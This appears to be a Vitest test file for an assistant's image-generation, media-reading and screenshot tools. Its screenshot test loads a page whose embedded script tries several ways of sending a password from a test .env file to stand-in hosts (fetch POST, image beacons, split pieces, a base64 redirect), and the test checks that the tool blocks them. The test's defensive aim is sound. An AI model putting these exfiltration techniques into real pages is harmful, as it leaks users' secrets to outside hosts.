import { once } from 'node:events'
import {
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  truncateSync,
  writeFileSync,
} from 'node:fs'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { tmpdir } from 'node:os'
import { basename, join } from 'node:path'
import { afterAll, afterEach, beforeAll, beforeEach, expect, it, vi } from 'vitest'
import { HiddenPages } from '../../desktop/browser/hiddenPages'
import { markedPaths } from '../registry/imageMarker'
import type { ToolArgs } from '../registry/types'
import { ImageGenerationTool } from './ImageGenerationTool'
import { ReadMediaFileTool } from './ReadMediaFileTool'
import { ScreenshotPageTool } from './ScreenshotPageTool'

const workspacePath = mkdtempSync(join(tmpdir(), 'media-'))
const images = join(workspacePath, 'images')
const pages = new HiddenPages(join(workspacePath, 'browser'))

const pixel =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg=='
/** Sends a password in several ways. */
const sender = `fetch('http://a.test/', { method: 'POST', body: 'x' }).catch(() => {
  new Image().src = 'http://b.test/correct-horse-7.png'
  new Image().src = 'http://c.test/fonts?family=Inter'
  for (const piece of ['correct', 'horse', '7']) new Image().src = 'http://e.test/' + piece
  location = 'http://d.test/' + btoa('correct-horse-7')
})`
let asked: unknown[] = []
let answer: { status?: number; data?: unknown } = {}
const server = createServer(async (request, response) => {
  let body = ''
  for await (const piece of request) body += piece
  if (request.method === 'POST') {
    asked.push([request.url, request.headers.authorization, JSON.parse(body)])
    return response.writeHead(answer.status ?? 200).end(JSON.stringify(answer))
  }
  if (request.url === '/gone.png') return response.writeHead(404).end('<h1>expired</h1>')
  if (request.url === '/sun.png') return response.end(Buffer.from(pixel, 'base64'))
  response.setHeader('content-type', 'text/html')
  response.end(
    `<body style="background:#123456"><script>${request.url === '/sender.html' ? sender : ''}</script>`,
  )
})
const address = () => `http://127.0.0.1:${(server.address() as AddressInfo).port}`

beforeAll(() => once(server.listen(0, '127.0.0.1'), 'listening'))
beforeEach(() => {
  asked = []
  vi.stubEnv('OPENAI_API_KEY', 'sk-test')
  vi.stubEnv('OPENAI_BASE_URL', `${address()}/v1`)
})
afterEach(() => vi.unstubAllEnvs())
afterAll(async () => {
  await pages.close()
  server.closeAllConnections()
  server.close()
  rmSync(workspacePath, { recursive: true, force: true })
})

const generate = new ImageGenerationTool(
  async () => ({ dir: images, fallback: false, fallbackUsed: false }),
  images,
)

it('saves generated images, whether returned as data or as URLs', async () => {
  answer = { data: [{ url: `${address()}/sun.png` }, { b64_json: pixel }] }
  const prompt = '日出'.repeat(40)
  const { files } = (await generate.execute({ prompt, format: 'file', n: 50 })) as { files: string[] }
  expect(files.map((file) => basename(file).replace(/[0-9a-f]{8}/, '*'))).toEqual(
    [0, 1].map((index) => `${prompt.slice(0, 50)}_${index}_*.png`),
  )
  expect(files.map((file) => readFileSync(file, 'base64'))).toEqual([pixel, pixel])
  expect(asked).toEqual([
    [
      '/v1/images/generations',
      'Bearer sk-test',
      { model: 'dall-e-3', prompt, n: 10, size: '1024x1024', response_format: 'url', style: 'vivid' },
    ],
  ])
})

it("saves an image that is returned as data, because the model can't read it", async () => {
  answer = { data: [{ b64_json: pixel }] }
  const { files, images: sent } = await generate.execute({ prompt: '日出' })
  expect(readFileSync((files as string[])[0]!, 'base64')).toBe(pixel)
  expect(sent).toBeUndefined()
})

it("reports an error instead of saving a file if an image can't be downloaded", async () => {
  const before = readdirSync(images)
  answer = { data: [{ url: `${address()}/gone.png` }] }
  expect(await generate.execute({ prompt: '月亮', format: 'file' })).toEqual({
    success: false,
    error: '图像下载失败 (404)',
  })
  answer = { status: 401 }
  expect(await generate.execute({ prompt: '月亮' })).toEqual({
    success: false,
    error: '图像生成 API 错误 (401): {"status":401}',
  })
  answer = {}
  expect(await generate.execute({ prompt: '月亮' })).toMatchObject({ success: false })
  expect(readdirSync(images)).toEqual(before)
})

it('creates placeholder images if no service is configured', async () => {
  vi.stubEnv('OPENAI_API_KEY', '')
  const drawn = await generate.execute({ prompt: '<猫> & "狗"', n: 2 })
  expect(drawn).toMatchObject({ engine: 'builtin', notice: '未配置 API Key，使用内置占位图生成' })
  const [first, second] = drawn.images as { svg: string; url: string }[]
  expect(first?.svg).toContain('🎨 &lt;猫&gt; &amp; &quot;狗&quot;')
  expect([first?.svg, second?.svg].map((svg) => /hsl\((\d+)/.exec(svg ?? '')?.[1])).toEqual(['200', '260'])
  const { files, notice } = await generate.execute({ prompt: 'a/b', format: 'file' })
  expect(notice).toBe(drawn.notice)
  expect((files as string[])[0]).toMatch(/a_b_0_\w{8}\.svg$/)
  expect(asked).toEqual([])
})

const look = new ReadMediaFileTool((_file, action) => action())
const open = (args: ToolArgs) => look.execute(args, { workspacePath })

it("shows an image from different paths, and refuses files that can't be shown", async () => {
  mkdirSync(join(workspacePath, 'app/[id] 100%'), { recursive: true })
  writeFileSync(join(workspacePath, 'app/[id] 100%/home.PNG'), Buffer.from(pixel, 'base64'))
  const { path, mediaType, note } = await open({ path: 'app/[id] 100%/home.PNG' })
  expect(mediaType).toBe('image/png')
  expect(markedPaths(String(note))).toEqual([path])

  mkdirSync(join(workspacePath, 'folder.png'))
  for (const name of ['empty.png', 'big.png']) writeFileSync(join(workspacePath, name), '')
  writeFileSync(join(workspacePath, 'saved.png'), '<h1>404</h1>')
  truncateSync(join(workspacePath, 'big.png'), 6_291_457)
  await expect(open({ path: 'saved.png' })).rejects.toThrow('不支持的图片格式')
  await expect(open({ path: 'folder.png' })).rejects.toThrow('不是文件')
  await expect(open({ path: 'empty.png' })).rejects.toThrow('空文件')
  await expect(open({ path: 'big.png' })).rejects.toThrow('超过 6 MB')
  await expect(open({ path: 'none.png' })).rejects.toThrow('图片不存在')
  await expect(open({ path: ' ' })).rejects.toThrow('缺少 path 参数')
})

const offerSite = (page: string) => `${address()}/${basename(page)}`
const capture = new ScreenshotPageTool(pages, offerSite)

it('blocks what a page of the task sends to other machines', async () => {
  writeFileSync(join(workspacePath, '.env'), 'DB_PASSWORD=correct-horse-7')
  writeFileSync(join(workspacePath, 'sender.html'), '')
  const result = await capture.execute({ url: 'sender.html' }, { workspacePath })
  expect(result.note).toContain('页面要把内容发到 a.test、b.test、d.test、e.test，截图时没有放行。')
})

it('limits the size of a screenshot and never overwrites an older file', async () => {
  const args = { url: address(), width: 100, height: 5000, waitMs: 0 }
  const shot = await capture.execute(args, { workspacePath })
  expect(shot.viewport).toBe('320x2160')
  const png = readFileSync(String(shot.path))
  expect([png.readUInt32BE(16), png.readUInt32BE(20)]).toEqual([320, 2160])
  expect(markedPaths(String(shot.note))).toEqual([shot.path])
  expect(readFileSync(join(workspacePath, '.quorvel/.gitignore'), 'utf8')).toBe('*\n')

  writeFileSync(join(workspacePath, 'index.html'), '<p>')
  const local = await capture.execute({ ...args, url: 'index.html' }, { workspacePath })
  expect(readFileSync(String(local.path))).toEqual(png)

  writeFileSync(join(workspacePath, 'design.png'), '设计稿')
  await expect(capture.execute({ ...args, outputPath: 'design' }, { workspacePath })).rejects.toThrow(
    '已有同名文件',
  )
  expect(readFileSync(join(workspacePath, 'design.png'), 'utf8')).toBe('设计稿')
})

it.each([
  [{ url: 'localhost:5173' }, undefined, /^url 必须是 .*收到: localhost:5173$/],
  [{ url: 'http://127.0.0.1:1/' }, undefined, /^截图失败: .*ERR_/],
  [{ url: 'http://127.0.0.1:1/' }, AbortSignal.abort(), /^任务已取消，跳过截图$/],
])('explains why there is no screenshot of %o', async (args, signal, text) => {
  await expect(capture.execute(args, { workspacePath, signal })).rejects.toThrow(text)
})
